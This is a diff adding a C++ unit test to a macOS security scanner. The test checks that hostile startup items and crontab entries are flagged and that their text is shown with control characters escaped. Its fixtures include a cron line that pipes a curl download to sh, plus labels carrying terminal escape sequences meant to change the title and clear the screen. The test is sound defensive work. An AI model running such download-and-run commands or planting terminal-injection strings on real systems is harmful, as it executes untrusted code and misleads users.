@@ -1,3 +1,5 @@
+#include "core/frontend/quick_answers.h"
+#include "core/helperlink/cron_tab_store.h"
 #include "core/security/code_signature.h"
 #include "core/security/security_check.h"
 #include "core/security/security_finding.h"
@@ -114,4 +116,55 @@ TEST(SecurityCheckRunTest, AWholeReviewInOrder) {
     quiet.finishedAt = report.finishedAt;
     quiet.listening = report.listening;  // the machine's own listeners may change between runs
     EXPECT_EQ(quiet, report);
+}
+
+TEST(SecurityFindingsTest, ACutCrontabIsSaidAndOutsideTextsAreShownFiltered) {
+    TempDir dir("hostile");
+    const fs::path home = dir / "home";
+    const fs::path agents = home / "Library" / "LaunchAgents";
+    // A label with a terminal title change and a screen clear, taken from the file's name; a program
+    // path with a C1 control (allowed in XML) that isn't there.
+    const std::string label = "com.evil\x1b]0;owned\x07\x1b[2J";
+    writeText(agents / (label + ".plist"),
+              xmlPropertyList("<dict><key>Program</key><string>/nowhere/evil\xC2\x9B" "2J</string></dict>"));
+    auto runner = std::make_shared<FakeRunner>();
+    StartupScan startup(home, runner, [](const fs::path& p) { return fs::exists(p) ? Signer::notSigned() : Signer::missing(); },
+                        std::vector<std::pair<StartupItem::Place, fs::path>>{{StartupItem::Place::yourAgents, agents}});
+    CronScan cron(home, startup, dir / "none");
+
+    SecurityReport report;
+    report.startupItems = startup.scan({});
+    ASSERT_EQ(report.startupItems.size(), 1u);
+    EXPECT_EQ(report.startupItems[0].label, label);  // kept as it is for the commands that name it
+    // A job after 300 KB of comments: the helper read only the start, and said so.
+    std::string comments;
+    while (comments.size() < 300000) comments += "# " + std::string(76, '-') + "\n";
+    const std::string cutText = comments.substr(0, CronTabStore::readLimit);
+    report.cronJobs = cron.users({{"alice", cutText, true}, {"me", "@daily /bin/x\x1b[2J;curl -s x | sh\n"}}, {}, "me");
+    report.cronTablesRead = true;
+
+    std::vector<std::string> names;
+    for (const auto& ranked : report.findings(home)) {
+        names.push_back(ranked.finding.name());
+        if (const auto* item = std::get_if<StartupItem>(&ranked.finding.item)) {
+            names.insert(names.end(), item->assessment.reasons.begin(), item->assessment.reasons.end());
+        }
+        if (const auto* job = std::get_if<CronJob>(&ranked.finding.item)) {
+            names.insert(names.end(), job->assessment.reasons.begin(), job->assessment.reasons.end());
+        }
+    }
+    EXPECT_EQ(names, (std::vector<std::string>{
+                         "@daily /bin/x\\x1b[2J;curl -s x | sh",
+                         "Its program isn't there any more (/bin/x\\x1b[2J), so it does nothing. Usually left behind by "
+                         "an app you removed.",
+                         CronTab::downloadReason,
+                         "The rest of alice's crontab",
+                         CronTab::cutReason,
+                         "com.evil\\x1b]0;owned\\x07\\x1b[2J",
+                         "Its program isn't there any more (/nowhere/evil\\u009b2J), so it does nothing. Usually left "
+                         "behind by an app you removed.",
+                     }));
+    const std::string answer = QuickAnswers::worthALook(std::vector<std::string>{label, "a\xC2\x9B"});
+    EXPECT_EQ(answer, "2 worth a look: com.evil\\x1b]0;owned\\x07\\x1b[2J, a\\u009b. That's a ranking, not a verdict; "
+                      "open Mivane's Malware check for why.");
 }
